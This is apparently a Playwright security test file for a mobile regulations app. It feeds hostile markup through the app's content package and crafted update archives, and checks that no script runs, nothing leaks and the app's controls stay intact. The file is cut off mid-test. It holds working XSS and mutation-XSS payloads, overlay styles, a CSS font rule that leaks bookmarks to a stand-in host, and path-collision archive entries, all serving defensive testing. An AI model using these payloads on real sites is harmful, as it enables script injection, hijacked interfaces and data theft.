// A package is hostile data: each row installs hostile markup as a section (or as the Browse
// list) through the package's own files, taps what it offers, and checks that nothing of it acted
// as the app. Requests are watched, not assumed.
import { expect, test, type APIRequestContext, type Page, type Request, type Route } from '@playwright/test';
import { createHash } from 'node:crypto';
import { strToU8, unzipSync, zipSync } from 'fflate';
import { HARNESS, mediaInfo, openShell, waitReady, type Shell } from './fixtures.ts';
import { V1_ENTRY, V2_ENTRY, browseText, checkFromSettings, expectDialog, press, storedPaths, storedRecord, useTestMediaSession, writeStored } from './install-helpers.ts';
import type * as Harness from '../www/js/platform/harness.web.ts';

const { session, media } = useTestMediaSession();
// The trace keeps no snapshots of the page: each is a task of the page, and would be measured
// with the app's own where a row measures the longest task.
test.use({ trace: { mode: 'retain-on-failure', snapshots: false } });

const SHELLS: Shell[] = ['android', 'ios'];
/**
 * The section rows overwrite this stored file, and openPart32 opens the Part that shows it. What
 * is written begins with the 32.9 anchor, so it stands as section 32.9 of Part 32.
 */
const SECTION_FILE = 'package/data/3202.txt';
/**
 * The Browse rows append to this list and keep its own boxes, because the later steps still use
 * the Browse screen.
 */
const LIST_FILE = 'package/data/listhtml000003.txt';
/**
 * The address as package markup writes it, relative to the page. The rows put x.svg and x.html in
 * package/data/images, so a link built from this names a file that is really stored.
 */
const IMAGES = '../../../Documents/data/package/data/images';
// What a payload that runs would do: set this, or show a dialog.
const RUN = 'window.__pwned=1';
/**
 * The flag is set on the opener as well as on the file's own window. A script that ran in a newly
 * opened window would otherwise leave no trace in the app's page, where the tests read __pwned.
 */
const SCRIPT_SVG = `<svg xmlns="http://www.w3.org/2000/svg" onload="opener&&(opener.__pwned=1);${RUN}"><script>opener&&(opener.__pwned=1);${RUN};alert(1)</script></svg>`;
const SCRIPT_HTML = `<!doctype html><script>opener&&(opener.__pwned=1);${RUN};alert(localStorage.length)</script>`;
/**
 * A host under the reserved .example name. The tests answer it themselves through route, so a
 * request to it is recorded without using the network.
 */
const LEAK = 'https://leak.example';

interface Row {
  name: string;
  /** Markup put in a section of Part 32, or appended to the Browse list. */
  html: string;
  /**
   * Decides both the file written and the way in: a section is read when its Part opens, while the
   * Browse list needs a reload before the payload shows.
   */
  where: 'section' | 'browse';
  /** Web addresses that taps on the content may open in the in-app browser (default none). */
  windows?: string[];
}

/**
 * An element with data-hit is one that tapHits presses. The row test counts these words in the
 * markup and expects as many elements on the page, so a payload dropped before it could be pressed
 * fails its row instead of passing unnoticed.
 */
const ROWS: Row[] = [
  // 1. Script in the app's origin.
  { name: 'a Quick Links call opening a package SVG', where: 'section', html: `<a data-hit data-url="${IMAGES}/x.svg" onclick="App.onQuickLinkOpen(event)">svg</a><a data-hit data-url="${IMAGES}/x.html" onclick="App.onQuickLinkOpen(event)">html</a>` },
  { name: "a What's New call", where: 'section', html: `<a data-hit href="#regulation" onclick="App.onClickWhatsNew(event)">new</a>` },
  { name: 'a linked package file that is no picture', where: 'section', html: `<a data-hit onclick="ViewScroller.linkOpen('${IMAGES}/x.svg')">svg</a><a data-hit href="${IMAGES}/x.html">html</a>` },
  {
    name: 'a Quick Links box of the package pointing at package files',
    where: 'browse',
    html: `<div class="box expanded list quick-links"><div class="top"><h2>Links</h2></div><div class="body"><div class="inner"><a class="item" data-hit href="${IMAGES}/x.svg" target="_blank">svg</a><a class="item" data-hit data-url="${IMAGES}/x.html">html</a></div></div></div>`,
  },
  // 2. The app's controls.
  { name: "copies of the app's search field and filters", where: 'section', html: '<input id="reg-search" value="forged"><input type="checkbox" id="policy-cb" checked><div class="check-list"><label data-hit data-for="regulation-cb">filter</label></div>' },
  {
    name: "labels and invokers naming the app's controls",
    where: 'section',
    html:
      '<label data-hit for="mail-button">mail</label><label data-hit for="back-button">back</label><label data-hit for="regulation-cb">filter</label>' +
      '<button data-hit popovertarget="settings-content">pop</button><button data-hit commandfor="app-dialog" command="show-modal">command</button>' +
      '<p aria-labelledby="head" aria-describedby="mail-button" aria-controls="search-content">described</p><input list="reg-search"><table><tr><td headers="back-button">cell</td></tr></table>',
  },
  {
    name: "the app's own classes",
    where: 'section',
    html: '<div class="find-bar on" data-hit>fake find bar</div><div class="content" data-hit>content</div><button class="changes-banner-close" data-hit>close</button><div class="spinner" data-hit>spin</div>',
  },
  { name: "the app's controls in the Browse list", where: 'browse', html: '<div class="box list"><div class="inner"><input id="reg-search" value="forged"><span id="favourites-count">forged</span><div class="check-list"><label data-hit data-for="regulation-cb">filter</label></div></div></div>' },
  // 3. Styles over the app, and requests to other hosts.
  { name: 'a style element after the first node', where: 'section', html: '<p>styled</p><style>#head,.tabs{display:none!important}body::after{content:"";position:fixed;inset:0;z-index:2147483647;background:red}</style>' },
  { name: 'a style element inside SVG', where: 'section', html: '<svg><style>#head,.tabs{display:none!important}</style><rect width="1" height="1"/></svg>' },
  { name: 'a full-screen overlay in a style attribute', where: 'section', html: '<div data-hit style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff">cover</div><p style="display:none">gone</p>' },
  { name: "the app's own overlay classes", where: 'section', html: '<div class="modal on"><div class="box"><div class="body" data-hit>cover</div></div></div><div class="navigation"><div class="navigation-inner">bar</div></div>' },
  { name: 'a rule that tells another host what is bookmarked', where: 'browse', html: `<style>@font-face{font-family:leak;src:url(${LEAK}/font.woff)}.favourite-entry[data-section-id],#list-content{font-family:leak}</style>` },
  {
    name: 'pictures, media and backgrounds of other hosts',
    where: 'section',
    html:
      `<img srcset="${LEAK}/a.png 1x" src="${LEAK}/b.png"><video poster="${LEAK}/p.png" controls><source src="${LEAK}/v.mp4"></video>` +
      `<audio autoplay src="${LEAK}/a.mp3"></audio><p style="background:url(${LEAK}/bg.png)">bg</p><svg><image href="${LEAK}/i.png" width="5" height="5"/></svg>` +
      `<img longdesc="${LEAK}/d.html" id="far" onclick="ViewScroller.open('far')" data-hit src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">`,
  },
  // 4. Navigating the app away.
  {
    name: 'links that would replace the app',
    where: 'section',
    html: `<a data-hit href="${LEAK}/away">away</a><a data-hit href="Part4.asp" target="_top">top</a><a data-hit href="/__test/blank.html" target="app">named</a>`,
    windows: [`${LEAK}/away`],
  },
  // Today's inert cases.
  { name: 'a forged call attribute and a second handler', where: 'section', html: `<a data-hit data-call="App.reset()">forged</a><a data-hit onclick="App.onUnavailableClick(); ${RUN}">two statements</a><a data-hit onclick="App.getPageById(1)" ontouchend="${RUN}" onmouseover="${RUN}">second handler</a>` },
  {
    name: 'SVG and MathML mutation payloads',
    where: 'section',
    html:
      `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">` +
      `<math><mtext><table><mglyph><style><img src=x onerror=${RUN}>` +
      `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${RUN}>` +
      `<svg><animate onbegin=${RUN} attributeName=x dur=1s>`,
  },
  {
    name: 'srcdoc, meta refresh, base and form',
    where: 'section',
    html: `<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe><meta http-equiv="refresh" content="0;url=${LEAK}/r"><base href="${LEAK}/"><form action="${LEAK}/f"><button data-hit>send</button></form><object data="${IMAGES}/x.svg"></object><embed src="${IMAGES}/x.svg">`,
  },
];

/**
 * The flag stays undefined until a payload runs, so the tests compare it with undefined and not
 * with false.
 */
type Win = { __pwned?: unknown };

/** Watches the page: its requests' origins, dialogs and the windows it opens. */
function watch(page: Page): { requests: string[]; dialogs: string[]; windows: Page[] } {
  // The arrays are returned at once and go on filling, so a test reads them after its taps. Call
  // this before openShell, or the requests of the first load are not in the list.
  const seen = { requests: [] as string[], dialogs: [] as string[], windows: [] as Page[] };
  page.on('request', (r: Request) => seen.requests.push(r.url()));
  page.on('dialog', (d) => {
    seen.dialogs.push(d.message());
    // With a dialog listener attached, Playwright leaves the dialog to the listener. One left open
    // would block the page, and the test would stop on a timeout instead of reporting the message.
    void d.dismiss();
  });
  // Listening on the context catches windows opened by a script and by a link with a target alike.
  // Their own requests do not reach the listener above, which hears this page only.
  page.context().on('page', (p) => seen.windows.push(p));
  return seen;
}

/**
 * Waits in turn for the page view, for the load counter to be back at 0 and for the spinner to
 * hide. If a Part is already open the first wait passes at once, so a caller moving from one Part
 * to another should first wait for the new text. The timeout covers the first two waits; the third
 * has the default.
 */
async function pageShown(page: Page, timeout = 5000): Promise<void> {
  await expect(page.locator('#wrap')).toHaveClass(/page-view/, { timeout });
  await page.waitForFunction(() => window.App.loadDBCounter === 0, null, { timeout });
  await expect(page.locator('.spinner-dialog')).toBeHidden();
}

async function openPart32(page: Page, timeout?: number): Promise<void> {
  await page.locator('#list-tab').tap();
  const box = page.locator('#list-content .list').filter({ has: page.locator('.top h2', { hasText: 'Regulations' }) });
  // The header is tapped only when the box is collapsed, since its items can be tapped only while
  // it is open.
  if (await box.evaluate((el) => el.className.includes('collapsed'))) await box.locator('.top h2').tap();
  // The dash after the number belongs to the match: with 'Part 3 - ' in its place, Part 32 would
  // not be found by mistake.
  await box.locator('.item', { hasText: 'Part 32 - ' }).first().tap();
  await pageShown(page, timeout);
}

/** The user's own search text and filters, set through the search screen. */
async function enterSearch(page: Page): Promise<void> {
  await page.locator('#search-tab').tap();
  await page.locator('#search-content #reg-search').fill('ladder');
  // The filter labels lie under this header, so it is tapped before the label.
  await page.locator('#search-content .options-header').tap();
  // This tap leaves Policies unchecked and Regulations as it was. expectSearchKept looks for
  // exactly that pair, so a payload that toggles either one shows up.
  await page.locator('#search-content .check-list label', { hasText: 'Policies' }).tap();
}

/**
 * Counterpart of enterSearch, which must have run in the same page load. It first compares the
 * state of the controls, then runs the search, so that controls which look right but no longer
 * work also fail.
 */
async function expectSearchKept(page: Page): Promise<void> {
  const controls = await page.evaluate(() =>
    ['reg-search', 'regulation-cb', 'policy-cb'].map((id) => {
      // getElementById returns the first match in document order. If a payload's copy of the id
      // stood before the real field, the copy would be returned and app would be false.
      const el = document.getElementById(id) as HTMLInputElement;
      return { id, app: el.closest('#search-content') !== null, value: el.value, checked: el.checked };
    }),
  );
  // 'on' is the value a checkbox has when its markup gives none, and checked is false for a text
  // field. The entries that carry the user's choice are 'ladder' and the two checked states of the
  // filters.
  expect(controls).toEqual([
    { id: 'reg-search', app: true, value: 'ladder', checked: false },
    { id: 'regulation-cb', app: true, value: 'on', checked: true },
    { id: 'policy-cb', app: true, value: 'on', checked: false },
  ]);
  await page.locator('#search-tab').tap();
  await page.locator('#search-content #reg-search').press('Enter');
  await expect(page.locator('#search-result .top h2')).toContainText('Results for: ladder');
}

/** The tab bar shows, nothing lies over it, and a tap on it switches screens. */
async function expectTabBarWorks(page: Page): Promise<void> {
  await expect(page.locator('#head .tabs')).toBeVisible();
  // Browse comes first and History second, so at least the second tap has to change the view even
  // when Browse was already showing. Afterwards the app is left on History.
  for (const [tab, view] of [
    ['#list-tab', 'list'],
    ['#history-tab', 'history'],
  ]) {
    // elementFromPoint gives the topmost element at the tab's centre, so a cover lying over the
    // bar yields an element outside #head. A visibility check alone would not notice the cover.
    const onTop = await page.locator(tab).evaluate((el) => {
      const r = el.getBoundingClientRect();
      return document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)?.closest('#head') !== null;
    });
    expect(onTop).toBe(true);
    await page.locator(tab).tap();
    await expect(page.locator('#wrap')).toHaveClass(new RegExp(`\\b${view}-view\\b`));
  }
}

/** Taps (clicks, so that hidden ones count too) every element the payload marked, and hovers it. */
async function tapHits(page: Page, root: string): Promise<number> {
  return page.evaluate((root) => {
    // The list is taken before the first event, so elements added or removed by a handler do not
    // change which ones are pressed.
    const hits = Array.from(document.querySelectorAll<HTMLElement>(`${root} [data-hit]`));
    for (const el of hits) {
      // These are built events, sent straight to the element with no hit test, so a covered or
      // hidden element gets them too. They bubble, which lets a handler on an ancestor act on
      // them.
      el.dispatchEvent(new MouseEvent('mouseover', { bubbles: true }));
      el.dispatchEvent(new TouchEvent('touchend', { bubbles: true, cancelable: true }));
      // click() also runs the element's default action, so links, labels and popover buttons do
      // what they would do under a finger.
      el.click();
    }
    return hits.length;
  }, root);
}

for (const shell of SHELLS) {
  test.describe(`hostile content on ${shell}`, () => {
    for (const row of ROWS) {
      test(`${row.where === 'browse' ? 'Browse list' : 'section'}: ${row.name}`, async ({ page, baseURL }, testInfo) => {
        // The only origins that requests may go to: the server of the app and the media server.
        const allowed = new Set([new URL(baseURL!).origin, new URL((await mediaInfo(page.request)).url).origin]);
        // Set on the context, so it also answers windows opened from the page. The answer is a
        // plain page, which gives the row that may open a window an address to compare.
        await page.context().route(`${LEAK}/**`, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<title>elsewhere</title>' }));
        const seen = watch(page);
        // One bookmark is stored so that the font rule, which selects
        // .favourite-entry[data-section-id], has an entry to select.
        await openShell(page, shell, { localStorage: { favourites: '["30845"]' } });
        // The linked files must exist with live script in them. Against an absent file a tap would
        // come to nothing whatever the app did, and the row would prove little.
        await writeStored(page, 'package/data/images/x.svg', SCRIPT_SVG);
        await writeStored(page, 'package/data/images/x.html', SCRIPT_HTML);
        // Taken once the shell is open and before any payload is in place, as the address that
        // must still be there after the taps.
        const shellUrl = page.url();
        if (row.where === 'section') {
          // The anchor and the known sentence come before the payload, so tags the payload leaves
          // open cannot swallow them. The data-hostile wrapper marks the part that the later
          // checks look into.
          await writeStored(page, SECTION_FILE, `<a name="SectionNumber:32.9"></a><p>Hostile section.</p><div data-hostile>${row.html}</div>`);
        } else {
          const list = await (await page.request.get('/__test/package/v1/' + LIST_FILE)).text();
          await writeStored(page, LIST_FILE, list + `<div data-hostile>${row.html}</div>`);
          await page.reload();
          await waitReady(page);
        }
        // Comes after the Browse reload, which would discard what was typed, and before any tap on
        // the payload, so a difference found later is the payload's doing.
        await enterSearch(page);
        let hits: number;
        if (row.where === 'section') {
          await openPart32(page);
          await expect(page.locator('#html-holder')).toContainText('Hostile section.');
          hits = await tapHits(page, '#html-holder [data-hostile]');
        } else {
          await page.locator('#list-tab').tap();
          hits = await tapHits(page, '#list-content [data-hostile]');
        }
        // The first row, for example, has data-hit twice in its markup and so must give 2 hits.
        expect(hits, 'taps on the payload').toBe((row.html.match(/\bdata-hit\b/g) ?? []).length);
        // Something that must not happen cannot be waited for. The pause gives late handlers,
        // failing pictures and window openings time to show before the checks read the page.
        await page.waitForTimeout(500);
        await page.screenshot({ path: testInfo.outputPath(`${shell}.png`) });

        expect(await page.evaluate(() => (window as unknown as Win).__pwned)).toBeUndefined();
        expect(seen.dialogs).toEqual([]);
        // The address includes its fragment, so even a link such as #regulation may not leave a
        // mark on it.
        expect(page.url()).toBe(shellUrl);
        // Nothing of the payload opened another page, or lies over the app.
        if (row.where === 'section') await expect(page.locator('#html-holder')).toContainText('Hostile section.');
        // Reads the computed style, so it makes no difference whether a position came from a style
        // attribute, a style element or a class of the app. Relative and static positions pass.
        const placed = await page.evaluate(() =>
          Array.from(document.querySelectorAll('[data-hostile] *'))
            .filter((el) => {
              const st = getComputedStyle(el);
              return st.position === 'fixed' || st.position === 'absolute' || st.position === 'sticky';
            })
            .map((el) => el.tagName + ' ' + getComputedStyle(el).position),
        );
        expect(placed, 'content placed over the app').toEqual([]);
        await expect(page.locator('dialog.app-dialog[open]')).toHaveCount(0);
        // The windows opened are exactly the web addresses asked for, none with a hold on the app.
        expect(seen.windows.map((w) => w.url())).toEqual(row.windows ?? []);
        // With no opener, the opened page cannot reach the app's window or send it to another
        // address.
        for (const w of seen.windows) expect(await w.evaluate(() => window.opener === null)).toBe(true);
        // No content element names an element of the app: nothing of the app was pressed, focused or described.
        expect(await page.evaluate(() => window.__lastMailto), 'a mail draft').toBeUndefined();
        // Looks at attributes that name other elements by id; some take several ids, so the values
        // are split at white space. An id passes only if it leads to an element inside the
        // payload. A kept for="mail-button" would be reported, and so would an id that leads
        // nowhere.
        const references = await page.evaluate(() =>
          Array.from(document.querySelectorAll('[data-hostile] *')).flatMap((el) =>
            ['for', 'form', 'list', 'headers', 'popovertarget', 'commandfor', 'aria-labelledby', 'aria-describedby', 'aria-controls', 'aria-owns', 'aria-flowto']
              .flatMap((a) => (el.getAttribute(a) ?? '').split(/\s+/).filter((id) => id !== ''))
              .filter((id) => !document.getElementById(id)?.closest('[data-hostile]')),
          ),
        );
        expect(references, "references to the app's elements").toEqual([]);
        // This and the search check move to other screens, so they come after the checks that read
        // the payload in place.
        await expectTabBarWorks(page);
        await expectSearchKept(page);
        // data: and blob: addresses reach no host and are left out. Read near the end so that
        // requests made while switching tabs and searching count too. The window a row may open on
        // the other host is a page of its own, and its request is not in this list.
        const elsewhere = seen.requests.filter((url) => !/^(?:data|blob):/.test(url) && !allowed.has(new URL(url).origin));
        expect(elsewhere).toEqual([]);
        // Asked a second time because the tab taps and the search give a payload still on the page
        // further chances to run.
        expect(await page.evaluate(() => (window as unknown as Win).__pwned)).toBeUndefined();
      });
    }

    test('the allowed calls beside hostile content still work', async ({ page }) => {
      // Covers every .example host, so the Quick Links address below is answered here as well.
      await page.context().route('https://**.example/**', (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<title>site</title>' }));
      const seen = watch(page);
      await openShell(page, shell);
      // One section holds the markup that must keep working and the markup of all the section
      // rows. This shows that dealing with the second does not break the first within the same
      // text.
      await writeStored(
        page,
        SECTION_FILE,
        // The hostile rows come last: the mutation payloads leave their tags open.
        '<a name="SectionNumber:32.9"></a><h1>Hostile and allowed</h1>' +
          `<p><a id="to-part" onclick="App.onLinkClick(event,'Part4.asp')" href="Part4.asp#SectionNumber:4.3">Part 4, section 4.3</a></p>` +
          '<p><a id="jump" onclick="App.onHashTagClick(event)" title="#SectionNumber:32.1">back to 32.1</a> <a id="plain-jump" href="#SectionNumber:32.1">plain jump</a></p>' +
          '<div class="table-container"><table id="t32" style="width:90%"><tr><td style="text-align:center">cell</td></tr></table></div><p><a id="table" onclick="ViewScroller.open(\'t32\')">View table</a></p>' +
          `<div class="picture"><img id="pic" src="${IMAGES}/p4.png" alt="Stacked boxes" onclick="ViewScroller.open('pic')"></div>` +
          ROWS.filter((r) => r.where === 'section').map((r) => `<div>${r.html}</div>`).join(''),
      );
      await openPart32(page);
      const holder = page.locator('#html-holder');
      await expect(holder).toContainText('Hostile and allowed');

      // In-page jumps, by the allowed call and by a plain fragment link, find the content anchor.
      const jumps = await page.evaluateHandle(() => {
        // Wraps the app's own scroll method to record each anchor and still perform the jump. The
        // original is bound to its object first, because it is later called as a plain function.
        const view = window.HTMLView;
        const seen: string[] = [];
        const real = view.scrollTo.bind(view);
        view.scrollTo = (a: string) => {
          seen.push(a);
          real(a);
        };
        // Returned as a handle, not as a value: the array stays in the page, and jsonValue below
        // reads what the two taps pushed into it afterwards.
        return seen;
      });
      // Ids from the package appear in the page with the prefix user-content-, so id="jump" is
      // found as user-content-jump. That keeps them apart from the app's own ids.
      await holder.locator('#user-content-jump').tap();
      await holder.locator('#user-content-plain-jump').tap();
      // The first link carries its anchor in the title and the second in the href; both must
      // arrive at the same scroll call with the same text.
      expect(await jumps.jsonValue()).toEqual(['#SectionNumber:32.1', '#SectionNumber:32.1']);
      // The plain fragment link is handled by the app and not by the browser, so no fragment is
      // added to the address.
      expect(page.url()).not.toContain('#');

      // The table view.
      await holder.locator('#user-content-table').tap();
      // Only a modal directly under body is meant. The section also holds a row with the class
      // names modal and on, which a looser selector could match.
      const modal = page.locator('body > .modal');
      await expect(modal).toHaveClass(/\bon\b/);
      await expect(modal.locator('.body td')).toHaveText('cell');
      // The alignment comes from the cell's style attribute, so this shows that harmless styles
      // survive and reach the table view.
      await expect(modal.locator('.body td')).toHaveCSS('text-align', 'center');
      await modal.locator('.close').tap();
      await expect(modal).toBeHidden();

      // The photo viewer, from the package's picture.
      await holder.locator('#user-content-pic').tap();
      const viewer = page.locator('.pswp');
      await expect(viewer).toBeVisible();
      // A natural width above 0 means the picture was loaded and decoded; a visible img element
      // alone would not show that. Loading takes time, so the value is polled.
      await expect.poll(() => viewer.locator('.pswp__img').first().evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
      await viewer.locator('.pswp__button--close').tap();
      await expect(viewer).toBeHidden();

      // A link to another Part opens it at its anchor.
      await holder.locator('#user-content-to-part').tap();
      // The page view is already on from Part 32, so the new heading is awaited first; pageShown
      // alone could pass before the Part has changed.
      await expect(holder.locator('h1').first()).toHaveText(/^Part 4 Contents/);
      await pageShown(page);

      // What's New and the Quick Links on the Browse screen.
      await page.locator('#list-tab').tap();
      const regulations = page.locator('#list-content .list').filter({ has: page.locator('.top h2', { hasText: 'Regulations' }) });
      if (await regulations.evaluate((el) => el.className.includes('collapsed'))) await regulations.locator('.top h2').tap();
      await regulations.locator('.item.whats-new').tap();
      await pageShown(page);
      await expect(holder).toContainText('Amendments');
      await page.locator('#list-tab').tap();
      // Opening a box rewrites its classes, so the box is found by its header.
      const quickLinks = page.locator('#list-content .list').filter({ has: page.locator('.top h2', { hasText: 'Quick Links' }) });
      await quickLinks.locator('.top h2').tap();
      await quickLinks.locator('.item').first().tap();
      // The count covers the whole test, so it also shows that the jumps, the table, the picture
      // and the Part link opened no window.
      await expect.poll(() => seen.windows.length).toBe(1);
      expect(seen.windows[0].url()).toMatch(/^https:\/\/[^/]*\.example\//);
      expect(await seen.windows[0].evaluate(() => window.opener === null)).toBe(true);

      expect(await page.evaluate(() => (window as unknown as Win).__pwned)).toBeUndefined();
      expect(seen.dialogs).toEqual([]);
    });
  });
}

// What an attack round still got through; each row failed before its fix.

const UPDATE_FAILED = 'The update could not be installed. The content on this device has not changed.';
const PACKAGE_PATH = '/updater-test/Tarnwick-APP/package/';

/**
 * Returns a list that goes on filling. It lives in the test and not in the page, so it keeps its
 * lines across a reload. Start it before openShell, or silentCheckDone may wait for a line that
 * has already passed.
 */
function watchLog(page: Page): string[] {
  const log: string[] = [];
  page.on('console', (m) => log.push(m.text()));
  return log;
}

/** Start-up's own silent check has read the manifest, so that the next check is the test's. */
async function silentCheckDone(log: string[]): Promise<void> {
  await expect.poll(() => log.some((l) => l.startsWith('update.jons-version-- ')), { timeout: 20_000 }).toBe(true);
}

/**
 * The media server is a different origin from the app, so answers given in its place need these
 * headers or the browser withholds them from the app. The exposed names let the app read the
 * length and range of a download.
 */
const CORS = {
  'Access-Control-Allow-Origin': '*',
  'Access-Control-Allow-Headers': 'Authorization, Range, If-Range',
  'Access-Control-Expose-Headers': 'Content-Length, Content-Range, Accept-Ranges, ETag, Last-Modified',
};

/** The files of a sample package's archive, as the packager made them. */
async function packageFiles(request: APIRequestContext, v: 'v1' | 'v2'): Promise<Record<string, Uint8Array>> {
  // Gives a map from path to bytes. Tests spread it into a new object, where a repeated path
  // replaces the entry and a new path adds one.
  return unzipSync(new Uint8Array(await (await request.get(`/__test/package/${v}/package.zip`)).body()));
}

/** Publishes version 9 as an archive of `files`, with a manifest that describes it truly. */
async function publishCrafted(page: Page, request: APIRequestContext, files: Record<string, Uint8Array>): Promise<Uint8Array> {
  // Call it after silentCheckDone and before the check that should find it. The routes belong to
  // this page and stay in force over a reload. The archive bytes are returned so that a test can
  // compare them with what was stored.
  const zip = zipSync(files);
  const { url } = await mediaInfo(request);
  const archive = url + PACKAGE_PATH + 'crafted.zip';
  // Size and hash are computed from the very bytes served, so they agree with the download.
  // Version 9 is above the installed 3.9, so the update is offered.
  const manifest = { version: 9, url: archive, date: '2026-12-25', size: zip.length, sha256: createHash('sha256').update(zip).digest('hex') };
  // Builds a route handler for one fixed body. The browser may ask permission with an OPTIONS
  // request before the real one, and that gets an empty 204 with the same headers.
  const answer = (body: Uint8Array | string, type: string) => (route: Route) =>
    route.request().method() === 'OPTIONS'
      ? route.fulfill({ status: 204, headers: CORS })
      : route.fulfill({ status: 200, headers: { ...CORS, 'Content-Type': type, 'Cache-Control': 'no-store' }, body: typeof body === 'string' ? body : Buffer.from(body) });
  // Kept as one string because the signature is made over these bytes, and the same text has to be
  // served.
  const manifestText = JSON.stringify(manifest);
  // Signed as the publisher signs, so that only the archive's own checks refuse it.
  const signature = await (await request.post('/__test/sign', { data: Buffer.from(manifestText) })).text();
  await page.route(url + PACKAGE_PATH + 'update.json', answer(manifestText, 'application/json'));
  await page.route(url + PACKAGE_PATH + 'update.json.sig', answer(signature, 'text/plain'));
  await page.route(archive, answer(zip, 'application/zip'));
  return zip;
}

/** The stored bytes of one file of the data directory, or null. */
async function storedBytes(page: Page, path: string): Promise<number[] | null> {
  return page.evaluate(
    async ({ path, HARNESS }) => {
      const bytes = await ((await import(/* @vite-ignore */ HARNESS)) as typeof Harness).files.read(path);
      // An absent file stays null, while an empty one becomes an empty array, so a test can tell
      // the two apart.
      return bytes && Array.from(bytes);
    },
    { path, HARNESS },
  );
}

/**
 * The longest task of the page from now on, in ms (Long Tasks of 50 ms and more), read once two
 * frames have been drawn since the call, so that the layout of what was just put in counts too.
 */
async function watchLongTasks(page: Page): Promise<() => Promise<number>> {
  // The observer starts here and is not asked for earlier entries, so call this just before the
  // step to be measured. It lives in the page, and a reload would lose it.
  await page.evaluate(() => {
    const w = window as unknown as { __longest: number; __tasks: PerformanceObserver };
    w.__longest = 0;
    w.__tasks = new PerformanceObserver((list) => {
      for (const e of list.getEntries()) w.__longest = Math.max(w.__longest, e.duration);
    });
    w.__tasks.observe({ type: 'longtask' });
  });
  // The returned function reads the result later. A result of 0 means that no task was long enough
  // to be reported.
  return () =>
    page.evaluate(async () => {
      const w = window as unknown as { __longest: number; __tasks: PerformanceObserver };
      // The timer after the second frame puts the reading in a task of its own, once that frame's
      // work is done.
      await new Promise((resolve) => requestAnimationFrame(() => requestAnimationFrame(() => setTimeout(resolve))));
      // takeRecords fetches entries that are queued but not yet delivered to the callback; without
      // it the last long task could be left out.
      for (const e of w.__tasks.takeRecords()) w.__longest = Math.max(w.__longest, e.duration);
      return w.__longest;
    });
}

/**
 * This text stands only in the Browse list of the nested archive, so finding it on the page means
 * that archive was installed.
 */
const INNER = 'INNER PACKAGE ZIP INSTALLED';

for (const shell of SHELLS) {
  test.describe(`attack round on ${shell}`, () => {
    test("an archive with entries beside the package data, the app's own files among them, is damaged", async ({ page, request }) => {
      const log = watchLog(page);
      await openShell(page, shell, { mediaSession: session() });
      await silentCheckDone(log);
      const files = await packageFiles(request, 'v1');
      // A complete package that differs from version 3.9 only in its Browse list, so nothing in
      // its own structure would stop it from being installed.
      const inner = zipSync({ ...files, 'package/data/listhtml000003.txt': strToU8(`<div class="box list"><div class="inner"><div class="item">${INNER}</div></div></div>`) });
      // package.zip and json.txt are also the names under which the app stores the downloaded
      // archive and its manifest. Unpacked beside the data, these entries would replace both, and
      // the next start would read the nested package.
      const outer = await publishCrafted(page, request, { ...files, 'package.zip': inner, 'json.txt': strToU8('{"version":0.1}'), 'evil.txt': strToU8('evil') });
      await checkFromSettings(page);
      await expectDialog(page, 'Database Update', 'An update is available.', ['Update', 'Later']);
      await press(page, 'Update');
      await expectDialog(page, 'Database Update', UPDATE_FAILED, ['OK']);
      await press(page, 'OK');
      expect(await storedPaths(page)).not.toContain('evil.txt');
      // The stored archive still has the length of the outer one that was downloaded, so the
      // nested package.zip did not take its place.
      expect((await storedBytes(page, 'package.zip'))?.length).toBe(outer.length);
      // The manifest stored is the published one with version 9, not the entry that says 0.1. If
      // the file were absent, the empty text would fail to parse and so fail the test.
      expect(JSON.parse(new TextDecoder().decode(new Uint8Array((await storedBytes(page, 'json.txt')) ?? [])))).toMatchObject({ version: 9 });

      // A content file lost, no connection: a reload turns to the archive on the device, and that
      // archive installs nothing either.
      await writeStored(page, 'package/data/index0.txt', null);
      // An init script runs before the page's own scripts, so the app finds itself offline from
      // its first line after the reload.
      await page.addInitScript(() => Object.defineProperty(Navigator.prototype, 'onLine', { get: () => false, configurable: true }));
      await page.reload();
      // The log spans the reload, so the count is 2: once for the update refused above and once
      // for the stored archive tried at this start.
      await expect.poll(() => log.filter((l) => l === 'file unzip failed').length, { timeout: 20_000 }).toBe(2);
      expect(log).toContain('Seeking local database.');
      expect(await page.evaluate(() => localStorage.getItem('version'))).toBe('3.9');
      expect(await page.locator('body').textContent()).not.toContain(INNER);
    });

    test('an archive with names one file on a phone is damaged', async ({ page, request }) => {
      const log = watchLog(page);
      await openShell(page, shell, { mediaSession: session() });
      await silentCheckDone(log);
      const files = await packageFiles(request, 'v1');
      // Index0.txt differs from the package's index0.txt only in case. The other two names look
      // the same but are stored differently, one with a single accented letter and one with an e
      // and a combining accent. A file system that ignores such differences would let one file
      // overwrite the other.
      await publishCrafted(page, request, { ...files, 'package/data/Index0.txt': strToU8('{}'), ['package/data/caf\u00e9.txt']: strToU8('a'), ['package/data/cafe\u0301.txt']: strToU8('b') });
      await checkFromSettings(page);
      await press(page, 'Update');
      await expectDialog(page, 'Database Update', UPDATE_FAILED, ['OK']);
      await press(page, 'OK');
      // The pattern ignores case and covers both pairs of names, so the one path left must be the
      // index file of the installed version, and no caf file was written.
      expect((await storedPaths(page)).filter((p) => /\/(?:index0|caf)/i.test(p))).toEqual(['package/data/index0.txt']);
      expect(await browseText(page)).toContain(V1_ENTRY);
    });

    test('a resumed download whose body is longer than its range starts over and installs what was published', async ({ page, request }) => {
      const log = watchLog(page);
      const published = new Uint8Array(await (await request.get('/__test/package/v2/package.zip')).body());
      // The first download stops after 40 per cent, so a real part of the archive is kept to be
      // resumed.
      const cut = Math.floor(published.length * 0.4);
      await openShell(page, shell, { mediaSession: session() });
      await silentCheckDone(log);
      await media(request, { serve: 'v2', cutAfter: cut });
      await checkFromSettings(page);
      await press(page, 'Update');
      await expect.poll(() => log.some((l) => l.startsWith('Download error code: 3'))).toBe(true);
      // Lifts the cut, so that a download begun anew from the media server can run to its end.
      await media(request, { cutAfter: null });
      // The rest of the archive, and 60,000 bytes more than its range says.
      const { url } = await mediaInfo(request);
